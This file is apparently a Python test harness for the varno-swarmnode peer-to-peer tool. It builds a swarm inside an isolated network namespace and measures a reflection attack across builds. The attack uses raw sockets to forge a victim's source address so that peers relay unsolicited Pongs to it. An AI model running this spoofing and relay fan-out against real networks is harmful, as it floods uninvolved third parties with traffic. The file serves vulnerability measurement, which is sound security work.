#!/usr/bin/env python3
"""A relay fan-out in a victim's name against real varno-swarmnode peers: what the victim receives against
what was sent in its name.

In a private network namespace it makes (root): varno-tracker on 127.0.0.1:3004, a source and VIEWERS
viewers (--all-clubs, so that every viewer is a member of every club and a peer's lists name all its
connections as members), one process each on 127.0.0.1. After the swarm settles the attacker (127.0.0.4)
asks every viewer for its peer lists and takes the one that names the most peers. Then, every 800 ms for
ROUNDS rounds, with the victim's address (127.0.0.9:7777, a bound socket that counts what reaches it) on
each datagram: a RequestAllPeers to that viewer, then one RequestRelays naming every peer on its lists (as
the attacker learnt them from its own address). Each peer relayed to answers the
victim with a Pong the victim never asked for. Wire bytes = payload + 28 (IPv4 and UDP headers).

  relay_fanout.py --build LABEL=DIR [--build LABEL=DIR ...] [--viewers N] [--rounds N]

Builds run in turn; one JSON line each, then a table.
"""
import argparse
import json
import os
import socket
import struct
import subprocess
import sys
import tempfile
import time

TRACKER, SOURCE_PORT, FIRST_VIEWER = ('127.0.0.1', 3004), 40000, 40001
ATTACKER, VICTIM = ('127.0.0.4', 6666), ('127.0.0.9', 7777)
REQUEST_RELAYS, PONG, REQUEST_ALL_PEERS, REQUEST_ALL_PEERS_RESPONSE = 7, 27, 35, 36


def endpoints_of(response):
    """The endpoints of a RequestAllPeersResponse, all clubs, each once, without the unspecified one."""
    counts, at, out = response[1:7], 7, []
    for n in counts:
        for _ in range(n):
            address = socket.inet_ntoa(response[at:at + 4])
            endpoint = (address, struct.unpack('>H', response[at + 4:at + 6])[0])
            if address != '0.0.0.0' and endpoint not in out:
                out.append(endpoint)
            at += 6
    return out


def spoofed(raw, source, destination_port, payload):
    udp = struct.pack('>HHHH', source[1], destination_port, 8 + len(payload), 0) + payload
    ip = struct.pack('>BBHHHBBH4s4s', 0x45, 0, 20 + len(udp), 1, 0, 64, 17, 0, socket.inet_aton(source[0]),
                     socket.inet_aton('127.0.0.1'))
    raw.sendto(ip + udp, ('127.0.0.1', 0))


def ask(attacker, port, request):
    """The lists a peer gives the attacker's own address."""
    attacker.sendto(request, ('127.0.0.1', port))
    deadline = time.monotonic() + 0.5
    while time.monotonic() < deadline:
        try:
            data, sender = attacker.recvfrom(65535)
        except socket.timeout:
            break
        if sender[1] == port and data and data[0] == REQUEST_ALL_PEERS_RESPONSE:
            return endpoints_of(data)
    return []


def one_run(label, folder, args):
    node = os.path.join(folder, 'tools/varno-swarmnode/varno-swarmnode')
    work = tempfile.mkdtemp(prefix='relay-fanout-')
    procs = []

    def start(name, argv):
        procs.append(subprocess.Popen(argv, stdout=open(f'{work}/{name}.out', 'w'),
                                      stderr=open(f'{work}/{name}.err', 'w')))

    try:
        start('tracker', [os.path.join(folder, 'tools/varno-tracker/varno-tracker'), '--bind',
                          '%s:%d' % TRACKER])
        time.sleep(0.5)
        start('source', [node, 'source', '--tracker', '%s:%d' % TRACKER, '--seed', '42' * 32, '--kbps', '400',
                         '--seconds', '300', '--ports', f'{SOURCE_PORT}-{SOURCE_PORT}'])
        keys = None
        for _ in range(100):
            time.sleep(0.1)
            try:
                keys = json.loads(open(f'{work}/source.out').readline())
                break
            except ValueError:
                pass
        if not keys:
            sys.exit(f'the source printed no key (logs in {work})')
        for i in range(args.viewers):
            port = FIRST_VIEWER + i
            start(f'viewer{i}', [node, 'viewer', '--tracker', '%s:%d' % TRACKER, '--key', keys['public_key'],
                                 '--all-clubs', '--seconds', '300', '--ports', f'{port}-{port}'])
            time.sleep(0.3)
        time.sleep(10)

        request = bytes([REQUEST_ALL_PEERS]) + bytes.fromhex(keys['swarm_id'])[:4]
        attacker = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        attacker.bind(ATTACKER)
        attacker.settimeout(0.2)
        victim = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        victim.bind(VICTIM)
        victim.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4 << 20)
        victim.setblocking(False)
        raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
        lists = [ask(attacker, FIRST_VIEWER + i, request) for i in range(args.viewers)]
        target = max(range(args.viewers), key=lambda i: len(lists[i]))
        port, peers = FIRST_VIEWER + target, lists[target]

        sent = sent_dgrams = received = received_dgrams = 0
        types, pongs_from, named = {}, set(), set()

        def drain():
            nonlocal received, received_dgrams
            while True:
                try:
                    data, sender = victim.recvfrom(65535)
                except BlockingIOError:
                    return
                received += len(data) + 28
                received_dgrams += 1
                types[data[0]] = types.get(data[0], 0) + 1
                if data[0] == PONG:
                    pongs_from.add(sender)

        for _ in range(args.rounds):
            begin = time.monotonic()
            spoofed(raw, VICTIM, port, request)
            sent += len(request) + 28
            sent_dgrams += 1
            time.sleep(0.05)
            named.update(peers)
            relays = bytes([REQUEST_RELAYS, 0]) + b''.join(
                socket.inet_aton(a) + struct.pack('>H', p) for a, p in peers)
            spoofed(raw, VICTIM, port, relays)
            sent += len(relays) + 28
            sent_dgrams += 1
            while time.monotonic() - begin < 0.8:
                drain()
                time.sleep(0.02)
        time.sleep(1)
        drain()
        return {'label': label, 'target_port': port, 'peers_named': len(named), 'rounds': args.rounds,
                'sent_in_its_name': sent, 'sent_datagrams': sent_dgrams, 'received': received,
                'received_datagrams': received_dgrams, 'factor': round(received / max(sent, 1), 2),
                'pongs_from': len(pongs_from), 'types': {str(k): v for k, v in sorted(types.items())},
                'logs': work}
    finally:
        for p in procs:
            p.terminate()
        for p in procs:
            try:
                p.wait(10)
            except subprocess.TimeoutExpired:
                p.kill()


def main():
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument('--build', action='append', required=True, help='LABEL=DIR')
    parser.add_argument('--viewers', type=int, default=8)
    parser.add_argument('--rounds', type=int, default=12)
    args = parser.parse_args()
    if os.environ.get('RELAY_FANOUT_NETNS') != '1':
        os.environ['RELAY_FANOUT_NETNS'] = '1'
        os.execvp('unshare', ['unshare', '-n', sys.executable] + sys.argv)
    subprocess.run(['ip', 'link', 'set', 'lo', 'up'], check=True)
    results = []
    for spec in args.build:
        label, folder = spec.split('=', 1)
        results.append(one_run(label, os.path.abspath(folder), args))
        print(json.dumps(results[-1]), flush=True)
    print(f'\n{"build":<10} {"peers named":>12} {"sent in its name":>17} {"reached it":>11} {"factor":>7} '
          f'{"Pongs from":>11}')
    for r in results:
        print(f'{r["label"]:<10} {r["peers_named"]:>12} {r["sent_in_its_name"]:>17} {r["received"]:>11} '
              f'{r["factor"]:>7} {r["pongs_from"]:>11}')


if __name__ == '__main__':
    main()
